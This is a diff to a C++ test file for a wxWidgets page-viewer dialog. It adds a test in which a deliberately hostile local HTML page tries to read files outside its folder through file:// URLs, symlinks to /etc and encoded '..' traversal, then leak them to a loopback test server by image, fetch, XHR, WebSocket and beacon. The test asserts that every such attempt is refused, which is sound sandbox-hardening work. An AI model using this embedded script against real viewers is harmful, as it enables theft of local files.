@@ -1,6 +1,8 @@
 // The viewer's dialog in the test process, on a screen of the test's own:
-// the page's file URL, the page as loaded, and the keys as the dialog gets them.
+// the page's file URL, the page as loaded, what a page on the disk may read,
+// and the keys as the dialog gets them.
 #include "child_process.h"
+#include "test_server.h"
 #include "sorbity_dlg.h"
 #include "viewer_process.h"
 #include "wx_test_app.h"
@@ -14,6 +16,7 @@
 
 #include <algorithm>
 #include <cstdlib>
+#include <filesystem>
 #include <memory>
 
 namespace sorbity_test {
@@ -70,10 +73,17 @@ protected:
             event.Skip();
         });
         m_dialog->Start();
-        const wxString url = CSorbityDlg::PageUrl(m_dialog->GetPage());
-        ASSERT_TRUE(RunUntil([&] { return std::find(m_loaded.begin(), m_loaded.end(), url) != m_loaded.end(); },
-                             60000))
-            << "no loaded event for " << url;
+        // The page's folder is served to the web view: its address ends with the
+        // file name as the file URL escapes it.
+        const wxString name = "/" + CSorbityDlg::PageUrl(m_dialog->GetPage()).AfterLast('/');
+        ASSERT_TRUE(RunUntil(
+            [&] {
+                return std::any_of(m_loaded.begin(), m_loaded.end(), [&](const wxString& url) {
+                    return url.EndsWith(name);
+                });
+            },
+            60000))
+            << "no loaded event for " << name;
     }
 
     void Press(int key) {
@@ -150,6 +160,110 @@ TEST_F(ViewerDialog, LoadsThePageWhateverItsNameHolds) {
         m_dialog = nullptr;
         Settle();
     }
+}
+
+// A hostile page on the disk: it reads what it can outside its folder (by
+// file address, through a link inside the folder, by "..") and loads from a
+// server on loopback, sending what it read there; the server hears nothing,
+// and the page still reads its own folder's files.
+TEST_F(ViewerDialog, APageReadsOnlyTheFilesOfItsOwnFolder) {
+    v7test::TestServer server;
+    ASSERT_TRUE(server.Start()) << server.Error();
+    namespace fs = std::filesystem;
+    const std::string secret = m_folder.Write("outside/secret.txt", "outside secret");
+    const std::string picture = m_folder.Write(
+        "outside/picture.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"></svg>\n");
+    m_folder.Write("pages/own.txt", "own text");
+    m_folder.Write("pages/sub/own.xml", "<own>sub text</own>");
+    fs::create_symlink("../outside/secret.txt", m_folder.Path() + "/pages/escape.txt");
+    fs::create_symlink("/etc", m_folder.Path() + "/pages/etc");
+    fs::create_symlink(m_folder.Path() + "/outside", m_folder.Path() + "/pages/out");
+    const std::string net = server.BaseUrl();
+    // A page of the folder in a frame, which tries the network itself.
+    m_folder.Write("pages/inner.htm", "<!DOCTYPE html><html><body><img src=\"" + net + "/inner-image\"><script>"
+                                      "setTimeout(function () { location.href = '" + net + "/inner-away'; }, 200);"
+                                      "</script></body></html>\n");
+    const std::string script = R"(
+var net = ')" + net + R"(';
+var results = {};
+var pending = 0;
+function leak(name, text) { new Image().src = net + '/leak/' + name + '?' + encodeURIComponent(text); }
+function settle(name, text) {
+  if (name in results) return;
+  results[name] = text;
+  if (text !== 'refused' && name.indexOf('own') !== 0) leak(name, text);
+  if (--pending === 0) setTimeout(function () { document.title = 'done ' + JSON.stringify(results); }, 500);
+}
+function begin(name) { ++pending; setTimeout(function () { settle(name, 'refused'); }, 15000); }
+function xhr(name, url) {
+  begin(name);
+  var r = new XMLHttpRequest();
+  r.onloadend = function () { settle(name, r.responseText ? r.responseText.trim() : 'refused'); };
+  try { r.open('GET', url); r.send(); } catch (e) { settle(name, 'refused'); }
+}
+function get(name, url) {
+  begin(name);
+  try {
+    fetch(url).then(function (r) { return r.text(); })
+      .then(function (t) { settle(name, t.trim() || 'refused'); }, function () { settle(name, 'refused'); });
+  } catch (e) { settle(name, 'refused'); }
+}
+function frame(url) {
+  var f = document.createElement('iframe');
+  f.src = url;
+  document.body.appendChild(f);
+}
+function element(name, tag, url) {
+  begin(name);
+  var e = document.createElement(tag);
+  e.onload = function () { settle(name, 'loaded'); };
+  e.onerror = function () { settle(name, 'refused'); };
+  if (tag === 'link') { e.rel = 'stylesheet'; e.href = url; } else { e.src = url; }
+  document.body.appendChild(e);
+}
+xhr('own', 'own.txt');
+xhr('own sub', 'sub/own.xml');
+get('own fetched', 'own.txt');
+xhr('file', 'file:///etc/hostname');
+get('file fetched', 'file://)" + secret + R"(');
+xhr('link', 'escape.txt');
+xhr('folder link', 'etc/hostname');
+get('absolute link', 'out/secret.txt');
+xhr('dots', '../outside/secret.txt');
+xhr('encoded dots', '%2e%2e/outside/secret.txt');
+get('escaped dots', 'sub/%2e%2e/%2e%2e/outside/secret.txt');
+element('file image', 'img', 'file://)" + picture + R"(');
+frame('file://)" + secret + R"(');
+element('net image', 'img', net + '/image');
+element('net style', 'link', net + '/style');
+frame(net + '/frame');
+frame('inner.htm');
+get('net fetch', net + '/fetch');
+xhr('net request', net + '/request');
+try { new WebSocket(net.replace('http', 'ws') + '/socket'); } catch (e) {}
+try { navigator.sendBeacon(net + '/beacon', 'x'); } catch (e) {}
+)";
+    const std::string page = m_folder.Write("pages/hostile.htm", "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
+                                                                 "<title>Hostile page</title></head><body><script>" +
+                                                                     script + "</script></body></html>\n");
+    Open(page);
+    wxWebView* browser = m_dialog->GetBrowser();
+    ASSERT_TRUE(RunUntil([&] { return browser->GetCurrentTitle().StartsWith("done "); }, 60000))
+        << browser->GetCurrentTitle();
+    const std::string said = browser->GetCurrentTitle().utf8_string();
+    for (const char* read :
+         {R"("own":"own text")", R"("own sub":"<own>sub text</own>")", R"("own fetched":"own text")"}) {
+        EXPECT_NE(said.find(read), std::string::npos) << "the page's own folder: " << read << " in " << said;
+    }
+    for (const char* refused : {"file", "file fetched", "link", "folder link", "absolute link", "dots", "encoded dots",
+                                "escaped dots", "file image", "net image", "net style", "net fetch", "net request"}) {
+        EXPECT_NE(said.find("\"" + std::string(refused) + "\":\"refused\""), std::string::npos)
+            << refused << " was read: " << said;
+    }
+    EXPECT_EQ(said.find("outside secret"), std::string::npos) << said;
+    // A stray request would have come in by now: the page's last try ended half a second before.
+    v7test::RunEvents(500);
+    EXPECT_EQ(server.Count(), 0) << server.Log();
 }
 
 TEST_F(ViewerDialog, EscapeOnlyLeavesFullScreenAndNeverCloses) {
